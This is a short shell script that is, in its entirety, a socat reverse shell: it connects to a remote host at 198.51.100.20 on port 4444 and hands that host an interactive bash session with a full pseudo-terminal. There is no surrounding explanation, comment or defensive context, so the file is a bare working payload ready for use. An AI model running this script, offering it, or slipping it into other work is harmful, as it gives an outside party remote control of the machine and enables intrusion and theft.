#!/bin/sh
RHOST=198.51.100.20
socat tcp-connect:$RHOST:4444 exec:'bash -li',pty,stderr,setsid,sigint,sane
